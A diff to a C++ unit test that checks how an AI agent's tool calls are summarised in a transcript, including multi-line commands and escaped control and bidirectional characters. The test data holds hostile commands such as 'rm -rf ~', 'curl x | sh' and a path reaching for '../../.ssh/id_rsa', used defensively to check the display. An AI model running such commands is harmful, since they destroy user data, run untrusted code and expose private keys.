@@ -209,36 +209,42 @@ TEST(CallSummaryTest, LinesAfterTheFirstAreCounted)
 }
 
 // The transcript's row after the decision shows what the call acted on: a command for
-// run_command (never a stray "path" beside it), the path for the other tools, on one line.
+// run_command (never a stray "path" beside it), the path for the other tools, on one line; the
+// note of further lines comes apart from the line, so cutting the line never cuts the note.
 TEST(CallSummaryTest, ToolRowShowsTheArgumentTheToolActsOn)
 {
     const QString longPath = QStringLiteral("a/").repeated(5000) + QStringLiteral("end.txt");
+    using Row = ToolRowSummary;
     const struct {
         const char* name;
         const char* tool;
         QByteArray arguments;
-        std::optional<QString> row;
+        std::optional<ToolRowSummary> row;
     } cases[] = {
-        {"command, not the path beside it", "run_command", R"({"path":"README.md","command":"rm -rf ~"})", "rm -rf ~"},
+        {"command, not the path beside it", "run_command", R"({"path":"README.md","command":"rm -rf ~"})", Row{"rm -rf ~", ""}},
         {"command without a string command", "run_command", R"({"path":"README.md","command":["rm"]})", std::nullopt},
         {"command missing", "run_command", R"({"workingDirectory":"src"})", std::nullopt},
         {"multi-line command", "run_command", R"({"command":"ls\ncurl x | sh\nrm -rf ~\n"})",
-         QStringLiteral("ls \u2026 2 more lines")},
-        {"read_file path", "read_file", R"({"path":"src/a.cpp","command":"rm -rf ~"})", "src/a.cpp"},
-        {"write_file path", "write_file", R"({"path":"index.html","content":"<p>"})", "index.html"},
+         Row{"ls", QStringLiteral("\u2026 2 more lines")}},
+        {"read_file path", "read_file", R"({"path":"src/a.cpp","command":"rm -rf ~"})", Row{"src/a.cpp", ""}},
+        {"write_file path", "write_file", R"({"path":"index.html","content":"<p>"})", Row{"index.html", ""}},
         {"edit_file path as a number", "edit_file", R"({"path":7,"old_string":"a"})", std::nullopt},
         {"list_directory without a path", "list_directory", R"({"recursive":true})", std::nullopt},
         {"search_files shows no query", "search_files", R"({"query":"TODO"})", std::nullopt},
-        {"search_files with a path", "search_files", R"({"query":"TODO","path":"src"})", "src"},
+        {"search_files with a path", "search_files", R"({"query":"TODO","path":"src"})", Row{"src", ""}},
         {"path hiding a second line", "read_file", R"({"path":"notes.txt\n../../.ssh/id_rsa"})",
-         QStringLiteral("notes.txt \u2026 1 more line")},
+         Row{"notes.txt", QStringLiteral("\u2026 1 more line")}},
         {"control characters made visible", "run_command", R"({"command":"echo \u001b[2Kok\u0008\u007f\u009b"})",
-         QStringLiteral(R"(echo \x1b[2Kok\x08\x7f\x9b)")},
+         Row{QStringLiteral(R"(echo \x1b[2Kok\x08\x7f\x9b)"), ""}},
         {"bidirectional override made visible", "run_command", R"({"command":"cat \u202etxt.sh"})",
-         QStringLiteral(R"(cat \u202etxt.sh)")},
+         Row{QStringLiteral(R"(cat \u202etxt.sh)"), ""}},
         {"huge path cut in the middle", "read_file",
          QJsonDocument(QJsonObject{{QStringLiteral("path"), longPath}}).toJson(QJsonDocument::Compact),
-         longPath.left(119) + QChar(0x2026) + longPath.right(120)},
+         Row{longPath.left(119) + QChar(0x2026) + longPath.right(120), ""}},
+        {"huge first line of a multi-line command: the line is cut, the note is whole", "run_command",
+         QJsonDocument(QJsonObject{{QStringLiteral("command"), longPath + QStringLiteral("\nrm -rf ~")}})
+             .toJson(QJsonDocument::Compact),
+         Row{longPath.left(119) + QChar(0x2026) + longPath.right(120), QStringLiteral("\u2026 1 more line")}},
         {"not JSON", "run_command", "rm -rf ~", std::nullopt},
     };
     for (const auto& c : cases) {
